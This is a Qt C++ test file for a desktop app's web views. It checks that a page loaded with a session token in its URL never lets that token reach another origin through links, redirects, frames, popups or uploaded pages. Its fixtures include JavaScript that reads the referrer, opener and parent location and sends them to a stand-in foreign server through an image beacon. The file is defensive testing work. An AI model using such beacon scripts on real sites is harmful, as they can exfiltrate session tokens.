// A page opened with the session token in its address lets no document of another origin into
// the view: a clicked link, a script navigation to another port or host, a redirect, a frame, a
// window opened by script and an uploaded page of the API host itself. The foreign server
// records every request, and its pages report document.referrer, window.opener and
// parent.location to it; the token must never arrive. Moves of the main frame go to the
// desktop's browser with the bare target address.
#include <QtTest>

#include <QWebElement>
#include <QWebFrame>

#include "WebTestEnv.h"
#include "pages/WorkHtmlJSMaker.h"
#include "tests/support/FakeUrlOpener.h"
#include "web/BaseWebView.h"
#include "web/GuardedWebPage.h"
#include "web/WorkWebView.h"

namespace {

const QByteArray kLeakToken = "Tk7secretTOKENvalue42";

// What a foreign document can learn of where it came from, sent home.
const QByteArray kLeakReporter =
    "<html><head><title>foreign</title></head><body><script>"
    "var p='';try{p=parent.location.href;}catch(e){p='denied';}"
    "var o='';try{o=window.opener?window.opener.location.href:'none';}catch(e){o='denied';}"
    "new Image().src='/report?ref='+encodeURIComponent(document.referrer)+'&parent='+encodeURIComponent(p)"
    "+'&opener='+encodeURIComponent(o)+'&url='+encodeURIComponent(location.href);"
    "</script>foreign</body></html>";

enum class LeakViewKind { Base, Work };

struct LeakFound {
    QString where;
    QString what;
};

} // namespace

Q_DECLARE_METATYPE(LeakViewKind)

class TestTokenPageLeak : public QObject {
    Q_OBJECT
    // The page views hand their requests to a real bridge, as in the workplace.
    WorkHtmlJSMaker m_dispatchers;
    QTemporaryDir m_tmp;
    HttpTestServer m_api;
    HttpTestServer m_foreign;
    QList<QUrl> m_opened;
    FakeUrlOpener m_urls;

    // The token page, with `body` as its content.
    void scriptTokenPage(const QString& name, const QByteArray& body) {
        m_api.script(QStringLiteral("/qtask/html/") + name,
                     webHtml("<html><head><title>token page</title></head><body>" + body + "</body></html>"));
    }

    QString tokenUrl(const QString& name) const {
        return m_api.baseUrl() + QStringLiteral("/qtask/html/") + name + QStringLiteral("?app_key=k&token=") +
               QString::fromLatin1(kLeakToken) + QStringLiteral("&comp_id=7");
    }

    // The same foreign server by another host name: another origin again.
    QString foreignByName() const { return QStringLiteral("http://localhost:%1").arg(m_foreign.port()); }

    // Every place a request to the foreign server could carry the token.
    QList<LeakFound> leaks() const {
        QList<LeakFound> out;
        for (const HttpTestRequest& r : m_foreign.requests()) {
            if (r.rawTarget.contains(kLeakToken))
                out.append({QString::fromUtf8(r.rawTarget), QStringLiteral("address")});
            for (auto it = r.headers.cbegin(); it != r.headers.cend(); ++it)
                if (it.value().contains(kLeakToken))
                    out.append({QString::fromUtf8(r.rawTarget), QString::fromLatin1(it.key())});
            if (QUrl::fromPercentEncoding(r.rawTarget).contains(QString::fromLatin1(kLeakToken)))
                out.append({QString::fromUtf8(r.rawTarget), QStringLiteral("decoded address")});
        }
        return out;
    }

    static QString describe(const QList<LeakFound>& leaks) {
        QStringList parts;
        for (const LeakFound& l : leaks)
            parts << l.what + QStringLiteral(" of ") + l.where;
        return parts.join(QStringLiteral("; "));
    }

private slots:
    void initTestCase() {
        QVERIFY(m_api.start());
        QVERIFY(m_foreign.start());
        webPointClientAt(m_tmp.path(), m_api.hostAndPort());
        setApiToken(QString::fromLatin1(kLeakToken));
        m_urls.onOpen = [this](const QUrl& url) { m_opened.append(url); };
        for (const char* path : {"/land.html", "/frame.html", "/popup.html", "/after-redirect.html"})
            m_foreign.script(QString::fromLatin1(path), webHtml(kLeakReporter));
        m_foreign.script(QStringLiteral("/report"), webHtml("ok"));
        const QByteArray foreign = m_foreign.baseUrl().toUtf8();
        m_api.script(QStringLiteral("/qtask/redirect"),
                     HttpTestReply::redirect(foreign + "/after-redirect.html"));
        // An uploaded page that the API host sends back: same origin, but not one of ours.
        m_api.script(QStringLiteral("/qtask/api/file/down/f1/upload.html"),
                     webHtml("<html><body><script>new Image().src='" + foreign +
                             "/report?ref='+encodeURIComponent(document.referrer)+'&parent='"
                             "+encodeURIComponent(parent.location.href);</script>upload</body></html>"));

        scriptTokenPage(QStringLiteral("link.html"), "<a id=\"go\" href=\"" + foreign +
                                                         "/land.html\" style=\"display:block;width:300px;"
                                                         "height:100px;background:#ccc\">go</a>");
        scriptTokenPage(QStringLiteral("port.html"), "<script>setTimeout(function(){location.href='" +
                                                         foreign + "/land.html';},50);</script>");
        scriptTokenPage(QStringLiteral("host.html"), "<script>setTimeout(function(){location.href='" +
                                                         foreignByName().toUtf8() +
                                                         "/land.html';},50);</script>");
        scriptTokenPage(QStringLiteral("redirect.html"),
                        "<script>setTimeout(function(){location.href='/qtask/redirect';},50);</script>");
        scriptTokenPage(QStringLiteral("iframe.html"),
                        "<iframe src=\"" + foreign + "/frame.html\"></iframe>");
        scriptTokenPage(QStringLiteral("popup.html"), "<script>setTimeout(function(){window.open('" +
                                                          foreign + "/popup.html');},50);</script>");
        scriptTokenPage(
            QStringLiteral("upload.html"),
            "<script>setTimeout(function(){location.href='/qtask/api/file/down/f1/upload.html';},50);"
            "</script>");
        scriptTokenPage(QStringLiteral("uploadframe.html"),
                        "<iframe src=\"/qtask/api/file/down/f1/upload.html\"></iframe>");
    }

    void init() {
        m_foreign.clear();
        for (const char* path : {"/land.html", "/frame.html", "/popup.html", "/after-redirect.html"})
            m_foreign.script(QString::fromLatin1(path), webHtml(kLeakReporter));
        m_foreign.script(QStringLiteral("/report"), webHtml("ok"));
        m_opened.clear();
    }

    void noForeignDocumentLearnsTheToken_data() {
        QTest::addColumn<LeakViewKind>("kind");
        QTest::addColumn<QString>("page");
        QTest::addColumn<bool>("click");
        // The address the desktop's browser gets; empty: nothing is opened outside.
        QTest::addColumn<QString>("openedOutside");
        const QString foreign = m_foreign.baseUrl();
        for (LeakViewKind kind : {LeakViewKind::Base, LeakViewKind::Work}) {
            const char* v = kind == LeakViewKind::Base ? "base view: " : "work view: ";
            QTest::newRow(QByteArray(v).append("clicked link").constData())
                << kind << "link.html" << true << foreign + "/land.html";
            QTest::newRow(QByteArray(v).append("script to another port").constData())
                << kind << "port.html" << false << foreign + "/land.html";
            QTest::newRow(QByteArray(v).append("script to another host").constData())
                << kind << "host.html" << false << foreignByName() + "/land.html";
            QTest::newRow(QByteArray(v).append("redirect").constData())
                << kind << "redirect.html" << false << foreign + "/after-redirect.html";
            QTest::newRow(QByteArray(v).append("frame").constData())
                << kind << "iframe.html" << false << QString();
            QTest::newRow(QByteArray(v).append("window.open").constData())
                << kind << "popup.html" << false << QString();
            QTest::newRow(QByteArray(v).append("uploaded page of the api host").constData())
                << kind << "upload.html" << false << m_api.baseUrl() + "/qtask/api/file/down/f1/upload.html";
            QTest::newRow(QByteArray(v).append("uploaded page in a frame").constData())
                << kind << "uploadframe.html" << false << QString();
        }
    }

    void noForeignDocumentLearnsTheToken() {
        QFETCH(LeakViewKind, kind);
        QFETCH(QString, page);
        QFETCH(bool, click);
        QFETCH(QString, openedOutside);
        std::unique_ptr<QWebView> view;
        if (kind == LeakViewKind::Base) {
            auto* v = new BaseWebView(nullptr);
            view.reset(v);
            v->loadUrl(tokenUrl(page));
        } else {
            auto* v = new WorkWebView(WebViewDeps{nullptr, &m_dispatchers});
            view.reset(v);
            v->loadUrl(tokenUrl(page));
        }
        view->resize(600, 400);
        view->show();
        QVERIFY(QTest::qWaitForWindowExposed(view.get()));
        QTRY_COMPARE_WITH_TIMEOUT(view->title(), QString("token page"), 8000);
        if (click) {
            const QWebElement link = view->page()->mainFrame()->findFirstElement(QStringLiteral("#go"));
            QVERIFY(!link.isNull());
            QTest::mouseClick(view.get(), Qt::LeftButton, Qt::NoModifier, link.geometry().center());
        }
        if (openedOutside.isEmpty())
            QTest::qWait(800);
        else
            QTRY_COMPARE_WITH_TIMEOUT(m_opened, QList<QUrl>{QUrl(openedOutside)}, 5000);
        // Let a foreign document that did get in report home.
        QTest::qWait(300);
        const QList<LeakFound> found = leaks();
        QVERIFY2(found.isEmpty(), qPrintable(describe(found)));
        // Nothing of another origin shows in the view, and the api host's upload reported nothing.
        QCOMPARE(m_foreign.requestsTo(QStringLiteral("/report")).size(), 0);
        QCOMPARE(view->title(), QString("token page"));
        QVERIFY(view->url().toString().contains(QString::fromLatin1(kLeakToken)));
        if (openedOutside.isEmpty())
            QVERIFY(m_opened.isEmpty());
    }

    void theTokenPageKeepsItsOwnRequests() {
        BaseWebView view{nullptr};
        const int before = m_api.requestsTo(QStringLiteral("/qtask/html/link.html")).size();
        view.loadUrl(tokenUrl(QStringLiteral("link.html")));
        QTRY_COMPARE_WITH_TIMEOUT(view.title(), QString("token page"), 8000);
        const QList<HttpTestRequest> got = m_api.requestsTo(QStringLiteral("/qtask/html/link.html"));
        QCOMPARE(got.size(), before + 1);
        QCOMPARE(got.last().queryValue(QStringLiteral("token")), QString::fromLatin1(kLeakToken));
    }

    void loadsAskedByTheProgramStillGoAnywhere() {
        // Not a navigation from a token page: another site's page shows as before, without the bridge.
        BaseWebView view{nullptr};
        view.loadUrl(tokenUrl(QStringLiteral("link.html")));
        QTRY_COMPARE_WITH_TIMEOUT(view.title(), QString("token page"), 8000);
        view.loadUrl(m_foreign.baseUrl() + QStringLiteral("/land.html"));
        QTRY_COMPARE_WITH_TIMEOUT(view.title(), QString("foreign"), 8000);
        QTRY_COMPARE_WITH_TIMEOUT(m_foreign.requestsTo(QStringLiteral("/report")).size(), 1, 5000);
        QCOMPARE(m_foreign.requestsTo(QStringLiteral("/report")).first().queryValue(QStringLiteral("ref")),
                 QString());
        QVERIFY(m_opened.isEmpty());
    }

    void whatStaysOut_data() {
        QTest::addColumn<QUrl>("target");
        QTest::addColumn<QUrl>("referrer");
        QTest::addColumn<QUrl>("mainDocument");
        QTest::addColumn<bool>("mainFrame");
        QTest::addColumn<bool>("out");
        const QUrl token(tokenUrl(QStringLiteral("a.html")));
        const QUrl plain(m_api.baseUrl() + QStringLiteral("/qtask/html/a.html"));
        const QUrl foreign(m_foreign.baseUrl() + QStringLiteral("/x.html"));
        const QUrl own(m_api.baseUrl() + QStringLiteral("/qtask/html/b.html"));
        QTest::newRow("foreign from a token page") << foreign << token << token << true << true;
        QTest::newRow("foreign frame, no referrer") << foreign << QUrl() << token << false << true;
        QTest::newRow("own page from a token page") << own << token << token << true << false;
        QTest::newRow("empty frame") << QUrl("about:blank") << token << token << false << false;
        QTest::newRow("foreign from a page without token") << foreign << plain << plain << true << false;
        QTest::newRow("program's load") << foreign << QUrl() << token << true << false;
        QTest::newRow("token only as session value")
            << foreign << QUrl(m_api.baseUrl() + "/qtask/html/a.html?t=" + QString::fromLatin1(kLeakToken))
            << plain << true << true;
    }

    void whatStaysOut() {
        QFETCH(QUrl, target);
        QFETCH(QUrl, referrer);
        QFETCH(QUrl, mainDocument);
        QFETCH(bool, mainFrame);
        QFETCH(bool, out);
        QCOMPARE(GuardedWebPage::mustStayOut(target, referrer, mainDocument, mainFrame), out);
    }
};

QTEST_MAIN(TestTokenPageLeak)
#include "tst_TokenPageLeak.moc"
